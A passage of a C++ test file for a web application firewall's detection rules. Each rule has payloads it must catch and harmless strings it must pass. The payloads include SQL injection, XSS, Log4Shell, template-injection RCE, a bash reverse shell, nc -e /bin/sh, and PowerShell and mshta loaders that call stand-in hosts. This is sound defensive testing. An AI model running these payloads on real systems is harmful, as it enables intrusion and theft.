#include "waf/builtin_rules.h"

#include <gtest/gtest.h>
#include <re2/re2.h>

#include <algorithm>
#include <functional>
#include <map>
#include <ostream>
#include <stdexcept>
#include <string>
#include <string_view>
#include <vector>

#include "base/base64.h"
#include "base/json.h"
#include "net/http/http.h"
#include "net/http/query.h"
#include "waf/decode.h"
#include "waf/engine.h"
#include "waf/redact.h"

namespace kavren::waf {
namespace {

using namespace std::literals;

// Texts as the engine tests them: decoded by matchesDecoded. A header row's text is "Name: value"; an SSRF
// row's text is the value alone (a URL-bearing parameter, header or JSON field).
struct RowExamples {
  std::string_view id;
  std::vector<std::string_view> match;  // attacks the row must find
  std::vector<std::string_view> pass;   // ordinary texts it must leave alone
};

void PrintTo(const RowExamples& row, std::ostream* os) { *os << row.id; }

// One row per built-in rule, in table order.
const std::vector<RowExamples>& rowExamples() {
  static const std::vector<RowExamples> rows = {
      {"kavren.sqli.union_select",
       {"id=1 UNION/**/SELECT password", "1 union all select null,null--", "x' UNION\n SELECT 1"},
       {"id=1 UNIONSELECT password", "European Union elections"}},
      {"kavren.sqli.boolean_logic",
       {"' or 1=1--", "admin' AND 1=1#", "x'/**/or/**/2 like 2"},
       {"O'Reilly and 2 others", "tom's and jerry's 2 cats"}},
      {"kavren.sqli.drop_table",
       {"1; DROP TABLE users", "x;drop/**/table t"},
       {"backdrop table settings", "drop tables from the list"}},
      {"kavren.sqli.insert_into",
       {"1; INSERT INTO users (name, role) VALUES ('x','admin')", "insert into t values(1)"},
       {"insert into the slot", "Insert into values list"}},
      {"kavren.xss.script_tag",
       {"<script>alert(1)</script>", "<SCRIPT src=//x.example></SCRIPT>", "%3Cscript%3Ealert(1)%3C/script%3E"},
       {"read the script: act 1", "<p>description</p>"}},
      {"kavren.xss.event_handler",
       {"<img src=x onerror=alert(1)>", R"t(<body onload="x()">)t", "<svg/onload=alert(1)>",
        "<div onpointerenter =alert(1)>"},
       {"online=1&onion=2", "button=ok", "the onload event fires once"}},
      {"kavren.xss.javascript_uri",
       {"javascript:alert(1)", "JaVaScRiPt :alert(1)", "&#106;avascript:alert(1)"},
       {"learn javascript today", "java script: notes"}},
      {"kavren.xss.data_uri",
       {"data:text/html,<script>alert(1)</script>", "data: text/html;base64,PHNjcmlwdD4="},
       {"data:image/png;base64,iVBORw0KGgo=", "metadata: text/html"}},
      {"kavren.lfi.path_traversal",
       {"../../etc/hosts", R"(..\..\windows\win.ini)", "%2e%2e%2f%2e%2e%2f", "%252e%252e%252f%252e%252e%252f"},
       {"../images/logo.png", "version 1..2/3"}},
      {"kavren.lfi.etc_passwd",
       {"../../etc/hosts", "/etc/passwd", "file=/etc//shadow"},
       {"/etc/passwords-guide", "/etcetera/hosts"}},
      {"kavren.rce.command_injection",
       {"ip=1.1.1.1;curl http://x.example/s.sh", "x || wget http://x.example", "a&&bash -i",
        "127.0.0.1 & nc -e /bin/sh 10.0.0.1 4444", "host=x%26curl%20evil.example", "ip=1.1.1.1&sh"},
       {"page=2&cmd=view", "a=1&sh=2&curl[]=3", "rock & roll", "q=python tips", "x;shell=1"}},
      {"kavren.rce.backtick_exec",
       {"`id`", "name=`cat /etc/passwd`"},
       {"it's fine", "``", "a ` b"}},
      {"kavren.rce.subshell_exec",
       {"$(id)", "x=$(curl evil.example)"},
       {"$5 (approx)", "$()", "cost: $ (USD)"}},
      {"kavren.ssrf.internal_services",
       {"http://localhost/admin", "http://127.0.0.1:8080", "http://0.0.0.0/", "http://10.1.2.3/", "172.20.0.5",
        "http://192.168.1.1", "http://[::1]/", "http://[::ffff:127.0.0.1]/", "http://2130706433/",
        "http://metadata.google.internal/computeMetadata/v1/", "http://app.lvh.me/", "http://169.254.169.254/"},
       {"https://example.com/next", "10", "/dashboard?page=10", "172.32.0.1", "110.1.2.3", "3.10.0.1",
        "http://localhostess.example", "fe80::1"}},
      {"kavren.ssrf.cloud_metadata",
       {"http://169.254.169.254/latest/meta-data/iam/", "/latest/meta-data/"},
       {"http://169.254.1.1", "/latest/metadata"}},
      {"kavren.scanner.paths",
       {"/.env", "/.env.bak", "/app/.git/config", "/.svn/entries", "/wp-login.php", "/wp-admin/",
        "/config.php.bak", "/settings.yml~", "/readme.html", "/phpinfo.php", "/info.php", "/server-status",
        "/install.php", "/.idea/workspace.xml", "/index.php.swp"},
       {"/environment", "/blog/readme-first", "/docs/readme.html", "/static/app.json", "/repo.git/info/refs",
        "/.envrc-guide", "/user/login"}},
      {"kavren.scanner.user_agent",
       {"User-Agent: sqlmap/1.7.2#stable (https://sqlmap.org)",
        "User-Agent: Mozilla/5.0 (compatible; Nmap Scripting Engine)", "User-Agent: Nuclei - Open-source project"},
       {"Referer: https://garden.example/hydrangea-care", "Referer: https://fit.example/burpees",
        "Accept: text/html", "X-Forwarded-For: nmap", "User-Agent: Mozilla/5.0 (X11; Linux x86_64) Firefox/120.0"}},
      {"kavren.recon.paths",
       {"/server-status", "/debug/pprof/heap", "/actuator/health"},
       {"/status", "/debug", "/actuator"}},
      {"kavren.disclosure.sensitive_files",
       {"/etc/shadow", R"(C:\boot.ini)", "/.env", "/.git/config", "/web.config"},
       {"/environment", "config.ini", "/webconfig", "see the .env file"}},
      {"kavren.auth.bypass",
       {"admin'--", "admin' #", "admin' or '1'='1", R"(username=admin"/*)"},
       {"admin", "admin's page", "administrator"}},
      {"kavren.bot.user_agent",
       {"User-Agent: python-requests/2.31.0", "User-Agent: curl/8.5.0", "User-Agent: Go-http-client/1.1",
        "User-Agent: Mozilla/5.0 HeadlessChrome/120.0"},
       {"Referer: https://shop.example/forgot/password", "Referer: https://example.com/wget-guide",
        "Accept: application/json", "User-Agent: Mozilla/5.0 (Windows NT 10.0) Chrome/120.0 Safari/537.36"}},
      {"kavren.protocol.null_byte",
       {"a\0b"sv, "file=x.php%00.jpg"},
       {"a0b", R"(\0)", "null"}},
      {"kavren.anomaly.crlf",
       {"a\r\nSet-Cookie: x=1", "%0d%0aLocation: http://evil.example", "x\nX-Injected:1"},
       {"line one\nline two", "key: value"}},
      {"kavren.auth.jwt_alg_none",
       {"Authorization: Bearer eyJhbGciOiJub25lIn0.eyJzdWIiOiIxIn0."},
       {"Authorization: Bearer eyJhbGciOiJSUzI1NiJ9.eyJzdWIiOiIxIn0.c2ln", "EYJHBGCIOIJUB25LIN0"}},
      {"kavren.auth.null_bearer",
       {"Authorization: Bearer null", "Authorization: Bearer undefined", "Authorization: bearer 0",
        "Bearer ${token}", R"({"auth":"Bearer none"})"},
       {"Authorization: Bearer 0a1b2c3d4e5f", "Authorization: Bearer testtoken123",
        "Authorization: Bearer eyJhbGciOiJSUzI1NiJ9.e30.c2ln", "Authorization: Bearer test+abc"}},
      {"kavren.smuggling.transfer_encoding_obfuscation",
       {"Transfer-Encoding: chunked, identity", "TE: gzip, chunked"},
       {"Transfer-Encoding: chunked", "TE: trailers"}},
      {"kavren.smuggling.nested_request",
       {"x=1\r\nGET /admin HTTP/1.1\r\nHost: a", "\r\npost /x http/1.0"},
       {"GET /x HTTP/1.1", "line\r\nGETTING started"}},
      {"kavren.smuggling.negative_content_length",
       {"Content-Length: -1", "content-length:-5"},
       {"Content-Length: 10", "Content-Length: 1-2"}},
      {"kavren.rce.log4shell",
       {"${jndi:ldap://x.example/a}", "${ jndi:rmi://x.example}", "${${lower:j}ndi:ldap://x.example}"},
       {"${JNDI:ldap://x.example}", "$jndi", "${java:version}"}},
      {"kavren.rce.spring4shell",
       {"class.module.classLoader.DefaultAssertionStatus=nonsense"},
       {"class.module.classloader.defaultassertionstatus", "class.module.name"}},
      {"kavren.sqli.time_based",
       {"1 AND SLEEP(5)", "benchmark(1000000,md5(1))", "1; WAITFOR DELAY '0:0:5'", "pg_sleep (5)",
        "dbms_pipe.receive_message(('a'),10)"},
       {"sleep well", "sleep (8 hours)", "benchmark (results)"}},
      {"kavren.sqli.nosql_operator",
       {"username[$ne]=x", "user[$regex]=.*", R"({"username":{"$ne":null}})", R"t({"$where":"sleep(100)"})t",
        "{ $gt: 1 }"},
       {"price=$10", "cost $in total", R"({"currency":"$"})", "a[ne]=1"}},
      {"kavren.sqli.function_calls",
       {"@@version", "1 union select version()", "database( )", "current_user()"},
       {"user(s) can log in", "the version (2.1)", "email@example.com"}},
      {"kavren.sqli.information_schema",
       {"select * from information_schema.tables", "pg_catalog.pg_tables", "sqlite_master"},
       {"information schema", "all_tables_view"}},
      {"kavren.xss.svg",
       {"<svg onbegin=alert(1)>", "<svg><animate onbegin=alert(1) attributeName=x dur=1s>",
        "<svg/onresize=alert(1)>"},
       {R"(<svg width="10"><rect/></svg>)", "onend=1"}},
      {"kavren.xss.html5",
       {"<marquee onstart=alert(1)>", "<video src=x onplay=alert(1)>", "<details open onprogress=x>"},
       {R"(<video controls src="a.mp4">)", R"(<input type="text" name="q">)", "onstart=1"}},
      {"kavren.xss.css_expression",
       {"width: expression(alert(1))", "-moz-binding: url(x)", "behavior: url(x.htc)"},
       {"regular expression (regex) syntax", "behavior: normal"}},
      {"kavren.ssti.jinja2",
       {"{{self.__init__.__globals__}}", "{{config.items()}}", "{{ ''.__class__.__mro__ }}", "{% import os %}"},
       {"{{ name }}", "{{ user.name }}", "{{ price }} EUR", "{{CONFIG}}"}},
      {"kavren.ssti.freemarker",
       {"${.version}", R"(<#assign ex="freemarker.template.utility.Execute"?new()>)",
        R"(${"freemarker.template.utility.Execute"?new()("id")})", R"(<#assign value="x">)"},
       {"${name}", "<#list items as item>"}},
      {"kavren.xxe.entity",
       {R"(<!DOCTYPE x [<!ENTITY xxe SYSTEM "file:///etc/passwd">]>)", R"(<!entity x public "a" "b">)"},
       {R"(<!ENTITY amp "&#38;">)", R"(<entity system="x">)"}},
      {"kavren.xxe.file",
       {"file:///etc/passwd", "php://filter/resource=x", "expect://id", "phar://upload.jpg/x"},
       {"profile://x", "https://example.com", "file: report.pdf"}},
      {"kavren.deserialize.java",
       {"rO0ABXNyABdqYXZhLnV0aWwuUHJpb3JpdHlRdWV1ZQ", "aced0005737200",
        "org.apache.commons.collections.functors.InvokerTransformer",
        "com.sun.org.apache.xalan.internal.xsltc.trax.TemplatesImpl"},
       {"ro0abxnyab", "xrO0ABc", "transformer"}},
      {"kavren.deserialize.php",
       {R"(O:8:"stdClass":1:{s:1:"a";s:1:"b";})", R"(a:2:{i:0;s:1:"a";i:1;s:1:"b";})",
        "unserialize($_COOKIE['x'])", "unserialize(base64_decode($x))"},
       {"o:1:abc", "a:1:{b}", "ratio 1:2:{x}"}},
      {"kavren.webshell.php",
       {"eval($_POST['c'])", "eval(base64_decode('ZWNobyAx'))", "system('id')", "shell_exec($_GET['x'])",
        "preg_replace('/.*/e', $_GET['c'], '')", "assert($_REQUEST['a'])"},
       {"evaluation(2024)", "regex.exec(line)", "the system (as designed)", "ecosystem('x')"}},
      {"kavren.lfi.php_wrappers",
       {"php://input", "php://filter/convert.base64-encode/resource=index.php", "expect://stdin"},
       {"php is great", "data://text/plain;base64,SGVsbG8="}},
      {"kavren.openredirect.scheme",
       {"javascript:alert(1)", "data:text/html;base64,PHN2Zz4=", "file:///etc/passwd",
        "Referer: vbscript:msgbox(1)"},
       {"https://example.com", "data: 1", "mailto:a@example.com", "data:image/png;base64,iVBORw0KGgo="}},
      {"kavren.smuggling.multiple_content_length",
       {"Content-Length: 5, 6", "Content-Length: 10,10"},
       {"Content-Length: 42", "Content-Type: text/html; charset=utf-8"}},
      {"kavren.ssti.smarty",
       {"{system('id')}", "{php}echo 1;{/php}", "{$smarty.version}", "Smarty_Internal_Write_File::writeFile"},
       {R"({"system":"linux"})", "{ name }", "smarty pants"}},
      {"kavren.ssti.twig",
       {"{{_self.env.registerUndefinedFilterCallback('exec')}}", "{{ _self }}", "{{ source('x') }}",
        R"(Twig\Environment)"},
       {"{{ title }}", "self.environment", "{{ sources }}"}},
      {"kavren.ssti.velocity",
       {"#set($x=$e.getClass().forName('java.lang.Runtime'))", "$class.inspect('java.lang.Runtime')",
        "Runtime.getRuntime().exec('id')", "Class.forName('x')"},
       {"#set($name = 'Bob')", "classic forName"}},
      {"kavren.ssti.mako",
       {"<%! import os %>", R"(<%inherit file="base.html"/>)", "mako.template",
        "${self.module.cache.util.os.system('id')}"},
       {"<% if x %>", "import os"}},
      {"kavren.deserialize.python",
       {"pickle.loads(data)", "cPickle.loads(x)", "__reduce__", "gASVCwAAAAAAAAB9lC4=", "gAN9cQAu",
        "yaml.load(s, Loader=yaml.Loader)"},
       {"pickle jar", "marshal.dumps(x)", "yaml.safe_load(s)", "xgAN9cQAu"}},
      {"kavren.deserialize.dotnet",
       {"AAEAAAD/////AQAAAAAAAAAMAgAAAE", "ObjectDataProvider", "TypeNameHandling = All",
        "new BinaryFormatter()", "Assembly.Load(bytes)", "LosFormatter"},
       {"binaryformatter docs", "object data provider", "AAEAAADx"}},
      {"kavren.webshell.generic",
       {"bash -i >& /dev/tcp/10.0.0.1/4444 0>&1", "nc -e /bin/sh 10.0.0.1 4444", "nc -lvp 4444 -e /bin/bash",
        "mkfifo /tmp/f", "php -r '$s=fsockopen(\"x\",1);'", "/uploads/c99.php", "reverse shell", "backdoor"},
       {"/dev/null", "nc -z host 80", "php -v"}},
      {"kavren.rce.php_functions",
       {"preg_replace_callback('/x/', 'system', $a)", "array_map('system', $_GET['c'])",
        "usort($_GET, 'system')", "call_user_func('assert', $x)", "new ReflectionFunction('system')",
        "pcntl_exec('/bin/sh')"},
       {"array_map(fn, xs)", "usort($a, 'strcmp')"}},
      {"kavren.lfi.windows",
       {R"(C:\Windows\win.ini)", "c:/windows/system32/drivers/etc/hosts", R"(%SYSTEMROOT%\system32)",
        R"(\\attacker\share\x)", R"(..\web.config)"},
       {R"(C:\Users\bob\file.txt)", "windows 11", "http://windows.example", R"({"path":"C:\\Users\\bob"})"}},
      {"kavren.ldap.injection",
       {"*)(uid=*))(|(uid=*", "admin*)((|userPassword=*)", "*)(|(objectClass=*)", "x)(|(cn=admin)"},
       {"(a=b)", "5*(3+2)", "f(*)(x)"}},
      {"kavren.xpath.injection",
       {"count(//user)", "' or '1'='1", "string-length(//password)", "//user[name='admin']",
        "substring-after(name,'a')"},
       {"count(items)", "or 1=1", "https://example.com/user"}},
      {"kavren.rce.shellshock",
       {"() { :; }; /bin/bash -c 'id'", "() { :;}; echo vulnerable", "User-Agent: () { ignored; }; /usr/bin/id"},
       {"() {} ;", "function() { return 1; }; x", "() { a; }; ECHO"}},
      {"kavren.rce.windows_cmd",
       {"cmd.exe /c whoami", "cmd /c dir", "powershell -enc SQBFAFgA", "powershell.exe -nop -w hidden -c iex",
        "mshta http://x.example/a.hta", "regsvr32 /s /n /u /i:http://x.example/a.sct scrobj.dll",
        R"(bitsadmin /transfer j http://x.example/a.exe c:\a.exe)",
        "IEX(New-Object Net.WebClient).DownloadString('http://x.example')", "Invoke-Expression $x"},
       {"command prompt", "cmd=list", "powershell tips", "a cmd /help"}},
      {"kavren.rce.python_eval",
       {"__import__('os').system('id')", "compile('print(1)', '<s>', 'exec')",
        "subprocess.Popen('id', shell=True)"},
       {"import os", "compile(src)", "subprocess.run(['ls'])"}},
      {"kavren.lfi.php_filter_chain",
       {"php://filter/read=convert.base64-encode/resource=index.php",
        "php://filter/convert.iconv.UTF8.CSISO2022KR|convert.base64-decode/resource=x"},
       {"php://filter", "php://input"}},
      {"kavren.ssti.ognl",
       {"%{(#rt=@java.lang.Runtime@getRuntime().exec('id'))}", "${#a=new java.lang.ProcessBuilder({'id'}).start()}",
        "com.opensymphony.xwork2.ognl.OgnlUtil"},
       {"%{name}", "${user.id}", "java.lang.Runtime"}},
      {"kavren.ssti.el",
       {"${T(java.lang.Runtime).getRuntime().exec('id')}", "${applicationScope}", "${param.x}",
        "#{facesContext.externalContext}"},
       {"${name}", "#{id}", "${parameter}"}},
      {"kavren.deserialize.php_object",
       {R"(O:8:"Example":1:{s:4:"file";s:11:"/etc/passwd";})", R"(O:4:"Evil":0:{__destruct})",
        R"(C:11:"ArrayObject":21:{x:i:0;a:0:{};m:a:0:{}})"},
       {R"(O:4:"Test")", "o:1 scores"}},
      {"kavren.deserialize.prototype_pollution",
       {R"({"__proto__":{"isAdmin":true}})", "obj.__proto__.polluted = 1", R"({"constructor":{"prototype":{"x":1}}})",
        "Object.constructor.prototype.admin=true", "_.merge(target, {__proto__: x})"},
       {"constructor.prototype === Foo.prototype", "the __proto__ property"}},
      {"kavren.auth.jwt_kid_injection",
       {R"({"kid":"../../../dev/null","alg":"HS256"})", R"({"kid":"x' UNION SELECT 'key"})",
        "kid=1; drop table keys", R"({"kid":"a\u0000b"})", R"({"kid":"key' or '1'='1"})"},
       {R"({"kid":"2024-01-rsa"})", "kids=3", R"({"kid":"abc","note":"../x"})"}},
      {"kavren.auth.jwt_jku_x5u",
       {R"({"alg":"RS256","jku":"https://evil.example/jwks.json"})", R"({"x5u":"http://evil.example/cert.pem"})",
        R"({"jwk":{"kty":"RSA"}})", "jku=https://evil.example/k",
        "Authorization: Bearer eyJhbGciOiJSUzI1NiIsImprdSI6Imh0dHBzOi8veCJ9.e30.c2ln"},
       {R"({"alg":"RS256","kid":"k1"})", "Authorization: Bearer eyJhbGciOiJSUzI1NiIsInR5cCI6IkpXVCJ9.e30.c2ln"}},
      {"kavren.protocol.webdav",
       {"PROPFIND", "propfind", "MKCOL"},
       {"GET", "POST", "PROPFINDX", "XCOPY"}},
      {"kavren.ssti.nodejs",
       {"<%= global.process.mainModule.require('child_process').execSync('id') %>",
        R"({{#with "s" as |string|}}{{#with string.constructor}})", "root.process.mainModule"},
       {"global processing", "executions"}},
      {"kavren.rce.obfuscated",
       {"x;c'a't /etc/passwd", R"(a|w"g"et http://x.example)", "a;${IFS}id", "sh<<<id", "x;$(id)", "1|id",
        "1||whoami", "q=1&whoami", "ip=1%26id"},
       {"page=2&id=5", "a=1&cat=books&wget[]=x", "identity", "x; idle"}},
      {"kavren.graphql.probe",
       {R"({"query":"{ __schema { types { name } } }"})", R"(__type(name:"User"))", "a:b(c(d(e(f(g)))))"},
       {"query { user(id: 1) { name } }"}},
      {"kavren.esi.injection",
       {R"(<esi:include src="http://evil.example/"/>)", "<esi:vars>$(HTTP_COOKIE)</esi:vars>"},
       {"<esi>", "esi:include"}},
      {"kavren.auth.host_poisoning",
       {"X-Forwarded-Host: 10.0.0.5", "X-Forwarded-Host: localhost:8080", "X-Forwarded-Host: evil.lvh.me",
        "X-Forwarded-Host: http://169.254.169.254"},
       {"X-Forwarded-Host: www.example.com", "Cookie: _ga=GA1.1.1234567890.1234567890",
        "Authorization: Bearer abc.def.ghi", "X-Forwarded-Host: app-10.1.2.3.example.com"}},
      {"kavren.ssrf.obfuscated_ip",
       {"http://2130706433/", "http://0x7f000001/", "http://017700000001/", "http://0177.0.0.1/",
        "http://0x7f.0x0.0x0.0x1/", "http://[::ffff:127.0.0.1]/", "http://[::ffff:a9fe:a9fe]/latest", "2852039166"},
       {"12130706433", "order 2130706433x", "http://127.0.0.1/"}},
      {"kavren.api.mass_assignment",
       {R"({"is_admin":true})", R"({"user_role":"admin"})", R"({"permissions":["*"]})",
        R"({"account_type": "superuser"})"},
       {R"({"is_admin":false})", R"({"user_role":"editor"})", R"({"permissions":["read"]})",
        R"({"user_role":"administrator"})"}},
      {"kavren.protocol.path_traversal_bypass",
       {"/..;/manager/html", "/static/../../etc", "/a/%2e%2e/b", "/x/..%2f..%2fetc", "//..//etc", R"(/..\x)",
        "/a/%25252e%25252e%25252fb"},
       {"/images/logo.png", "/a.b/c", "https://example.com/path", "../images/logo.png"}},
      {"kavren.deserialize.polymorphic_json",
       {R"({"@type":"com.sun.rowset.JdbcRowSetImpl","dataSourceName":"ldap://x.example"})",
        R"({"@type":"Lcom.sun.rowset.JdbcRowSetImpl;"})", R"({"@type":"java.net.Inet4Address","val":"x.example"})",
        R"({"@type":"org.apache.commons.configuration.JNDIConfiguration"})"},
       {R"({"@type":"Person","name":"x"})", R"({"@type":"schema:Product"})",
        R"({"type":"com.sun.rowset.JdbcRowSetImpl"})"}},
      {"kavren.deserialize.yaml",
       {"!!python/object/apply:os.system ['id']", "!ruby/hash:Gem::Requirement", "!!str __import__"},
       {"!!python is fun", "python/object"}},
      {"kavren.deserialize.query_prototype_pollution",
       {"__proto__[admin]=1", "constructor[prototype][admin]=1", "constructor.prototype.x=1"},
       {"constructor=bob", "prototype[x]=1"}},
      {"kavren.xss.csti_framework",
       {"{{constructor.constructor('alert(1)')()}}", "{{$eval('alert(1)')}}",
        "{{_openBlock.constructor('alert(1)')()}}", "{{[].class.base}}"},
       {"{{ user.name }}", "{{ eval }}"}},
      {"kavren.upload.dangerous_extension",
       {"\npart name=f disposition=form-data; name=\"f\"; filename=\"shell.php\" filename=shell.php "
        "content-type=application/octet-stream content=[binary-file-redacted]",
        R"(Content-Disposition: form-data; name="f"; filename="shell.php.jpg")", R"(filename="x.php%00.jpg")",
        R"(filename=".htaccess")", R"(filename="a.asp;.jpg")", "filename=.user.ini"},
       {R"(filename="photo.jpg")", R"(filename="php-guide.pdf")", R"(filename="notes.aspect.txt")"}},
      {"kavren.scanner.infra_devops",
       {"/api/v1/namespaces/default/secrets", "/apis/apps/v1/deployments", "/containers/json",
        "/v1.41/containers/json", "/docker-compose.yml", "/Dockerfile", "/.kube/config", "/terraform.tfstate"},
       {"/api/v1/users", "/docs/compose", "/v1/orders"}},
      {"kavren.protocol.method_abuse",
       {"TRACE", "CONNECT", "PURGE"},
       {"trace", "GET", "TRACEX"}},
      {"kavren.sqli.nosql_advanced",
       {R"t({"script":{"lang":"painless","source":"Runtime.getRuntime()"}})t", "SLAVEOF 10.0.0.1 6379",
        "CONFIG SET dir /var/www", "MATCH (n) DETACH DELETE n"},
       {R"({"script":"main.js"})", "config set up guide", "slave of duty"}},
      {"kavren.xxe.parameter_entity",
       {R"(<!ENTITY % remote SYSTEM "http://evil.example/x.dtd">)", R"(<!DOCTYPE r [<!ENTITY a "aaaa">]>)"},
       {"<!DOCTYPE html>", R"(<!ENTITY x "y">)"}},
      {"kavren.anomaly.oast_callback",
       {"http://abc123.oast.pro/", "x.interact.sh", "ping abc.dnslog.cn", "User-Agent: ${jndi:ldap://c1.oast.fun/a}"},
       {"interact.sh", "https://example.com", "oast.pro"}},
      {"kavren.auth.jwt_alg_confusion",
       {"Authorization: Bearer eyJhbGciOiJIUzI1NiIsInR5cCI6IkpXVCJ9.eyJzdWIiOiIxIn0.c2ln",
        "eyJ0eXAiOiJKV1QiLCJhbGciOiJIUzUxMiJ9", "eyJhbGciOiJIUzM4NCJ9"},
       {"eyJhbGciOiJSUzI1NiIsInR5cCI6IkpXVCJ9", "eyjhbgcioijiuzi1nij9"}},
      {"kavren.rce.php_cgi_arg_injection",
       {"-d allow_url_include=1", "-d+auto_prepend_file=php://input", "%ADd allow_url_include=1",
        "?-d allow_url_include=1"},
       {"allow_url_include", "id=5"}},
      {"kavren.rce.spring_cloud_function_spel",
       {R"(T(java.lang.Runtime).getRuntime().exec("id"))",
        "Spring-Cloud-Function-Routing-Expression: T(java.lang.Runtime).getRuntime()", R"(new ProcessBuilder("id"))",
        "exec('ls')", R"(Class.forName("x"))"},
       {"T(java.util.Date)", "execute('x')"}},
      {"kavren.smuggling.websocket_upgrade",
       {"Sec-WebSocket-Version: 8", "Sec-WebSocket-Key: dGhlIHNhbXBsZSBu",
        "Sec-WebSocket-Key: dGhlIHNhbXBsZSBub25jZQ==x",
        "Sec-WebSocket-Version: 13, 8"},
       {"Sec-WebSocket-Version: 13", "Sec-WebSocket-Key: dGhlIHNhbXBsZSBub25jZQ==",
        "Sec-WebSocket-Key: x3JJHMbDL1+zLkh9GBhXDw=="}},
      {"kavren.smuggling.h2_preface",
       {"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n"},
       {"pri * http/2.0\r\n\r\nsm", "PRI * HTTP/2.0"}},
      {"kavren.smuggling.h2c_upgrade",
       {"Upgrade: h2c", "Upgrade: websocket, h2c"},
       {"Upgrade: websocket", "Upgrade: h2"}},
      {"kavren.smuggling.http2_settings",
       {"HTTP2-Settings: AAMAAABkAAQAAP__"},
       {"Connection: Upgrade, HTTP2-Settings"}},
      {"kavren.smuggling.h2_pseudo_header",
       {":method: GET", "x\r\n:path: /admin"},
       {"a:method: b", "time :method: x"}},
      {"kavren.auth.bola_cross_tenant", {}, {"/api/orders/42"}},
      {"kavren.auth.mass_assignment.password_hash",
       {R"({"password_hash":"[redacted]"})"},
       {R"({"Password_Hash":1})", R"({"password":"[redacted]"})"}},
      {"kavren.auth.mass_assignment.csrf_token",
       {R"({"csrf_token":"[redacted]"})"},
       {R"({"csrfToken":"x"})"}},
      {"kavren.auth.mass_assignment.supervisor_pin_hash",
       {R"({"supervisor_pin_hash":"[redacted]"})"},
       {R"({"supervisor_pin":"x"})"}},
      {"kavren.auth.mass_assignment.mfa_secret",
       {R"({"mfa_secret":"[redacted]"})"},
       {R"({"mfa_enabled":true})"}},
      {"kavren.auth.mass_assignment.server_timestamps",
       {R"({"created_at":"2024-01-01"})", R"({"last_login":"x"})", R"({"updated_at" : 1})"},
       {R"({"Created_At":1})", R"({"created":"x"})"}},
  };
  return rows;
}

const std::vector<Rule>& baseline() {
  static const std::vector<Rule> rules = BaselineRules();
  return rules;
}

const Rule& ruleByID(std::string_view id) {
  const auto& rules = baseline();
  auto it = std::find_if(rules.begin(), rules.end(), [&](const Rule& r) { return r.ID == id; });
  if (it == rules.end()) throw std::runtime_error("no built-in rule " + std::string(id));
  return *it;
}

bool matches(std::string_view id, std::string_view text) {
  return matchesDecoded(ruleByID(id).Pattern.get(), text);
}

TEST(BuiltinRulesTest, TableHasTheRowsInOrderWithTheirCounts) {
  const auto& rules = baseline();
  ASSERT_EQ(rules.size(), 101u);
  ASSERT_EQ(rowExamples().size(), rules.size());
  std::map<int, int> severities;
  std::map<std::string, int> categories;
  std::vector<size_t> logRows;
  for (size_t i = 0; i < rules.size(); ++i) {
    const Rule& r = rules[i];
    SCOPED_TRACE(r.ID);
    EXPECT_EQ(r.ID, rowExamples()[i].id);
    EXPECT_TRUE(r.ID.starts_with("kavren."));
    EXPECT_FALSE(r.Name.empty());
    EXPECT_FALSE(r.Description.empty());
    EXPECT_EQ(r.Priority, 0);
    EXPECT_FALSE(r.Definition.has_value());
    EXPECT_FALSE(r.Fields.empty());
    for (const std::string& f : r.Fields) {
      EXPECT_TRUE(f == "url" || f == "query" || f == "body" || f == "headers" || f == "method") << f;
    }
    if (r.Action == "log") {
      logRows.push_back(i + 1);
    } else {
      EXPECT_EQ(r.Action, "");
    }
    ++severities[r.Severity];
    ++categories[r.Category];
    if (i + 1 == 96) {
      EXPECT_EQ(r.Pattern, nullptr);
    } else {
      ASSERT_NE(r.Pattern, nullptr);
      EXPECT_TRUE(r.Pattern->ok()) << r.Pattern->error();
    }
  }
  EXPECT_EQ(severities, (std::map<int, int>{{10, 5}, {9, 34}, {8, 30}, {7, 17}, {6, 12}, {5, 2}, {4, 1}}));
  EXPECT_EQ(categories, (std::map<std::string, int>{
                            {"auth", 13}, {"rce", 12}, {"sqli", 11}, {"xss", 9}, {"smuggling", 9}, {"ssti", 9},
                            {"deserialization", 9}, {"lfi", 6}, {"anomaly", 4}, {"ssrf", 3}, {"scanner", 3},
                            {"protocol", 3}, {"xxe", 3}, {"webshell", 3}, {"recon", 1}, {"disclosure", 1},
                            {"bot", 1}, {"openredirect", 1}}));
  EXPECT_EQ(logRows, (std::vector<size_t>{72, 76, 96, 97, 98, 99, 100, 101}));
}

TEST(BuiltinRulesTest, BaselineCopiesShareTheCompiledPatterns) {
  const std::vector<Rule> again = BaselineRules();
  ASSERT_EQ(again.size(), baseline().size());
  for (size_t i = 0; i < again.size(); ++i) {
    EXPECT_EQ(again[i].Pattern.get(), baseline()[i].Pattern.get()) << again[i].ID;
  }
}

TEST(BuiltinRulesTest, TheBOLARowIsTheSyntheticRule) {
  const Rule& row = baseline()[95];
  const Rule& synthetic = bolaSyntheticRule();
  EXPECT_EQ(synthetic.ID, row.ID);
  EXPECT_EQ(synthetic.Name, "BOLA-CrossTenant");
  EXPECT_EQ(synthetic.Category, row.Category);
  EXPECT_EQ(synthetic.Severity, row.Severity);
  EXPECT_EQ(synthetic.Action, "log");
  EXPECT_EQ(synthetic.Fields, row.Fields);
  EXPECT_EQ(synthetic.Description, row.Description);
  EXPECT_EQ(synthetic.Pattern, nullptr);
  EXPECT_EQ(mgmtVhostAllowlistRule().ID, "kavren.auth.mgmt_vhost_allowlist");
  EXPECT_EQ(mgmtVhostAllowlistRule().Pattern, nullptr);
}

class BuiltinRowTest : public ::testing::TestWithParam<RowExamples> {};

TEST_P(BuiltinRowTest, FindsItsAttacksAndLeavesOrdinaryTextAlone) {
  const RowExamples& row = GetParam();
  const Rule& rule = ruleByID(row.id);
  for (std::string_view text : row.match) {
    EXPECT_TRUE(matchesDecoded(rule.Pattern.get(), text)) << "should match: " << text;
  }
  for (std::string_view text : row.pass) {
    EXPECT_FALSE(matchesDecoded(rule.Pattern.get(), text)) << "should pass: " << text;
  }
}

INSTANTIATE_TEST_SUITE_P(Rows, BuiltinRowTest, ::testing::ValuesIn(rowExamples()),
                         [](const ::testing::TestParamInfo<RowExamples>& info) {
                           return "row" + std::to_string(info.index + 1);
                         });

// The general header list holds Referer, Accept, Origin and more; scanner and bot names are read in the
// User-Agent alone, so ordinary words in the other headers neither block nor ban.
TEST(BuiltinRulesMendTest, ScannerAndBotNamesCountOnlyInTheUserAgent) {
  constexpr std::string_view kOtherHeaders[] = {"Referer", "Accept", "Origin", "X-Original-URL",
                                                "X-Forwarded-Host", "Content-Type"};
  constexpr std::string_view kOrdinary[] = {"https://garden.example/hydrangea", "https://gym.example/burpees",
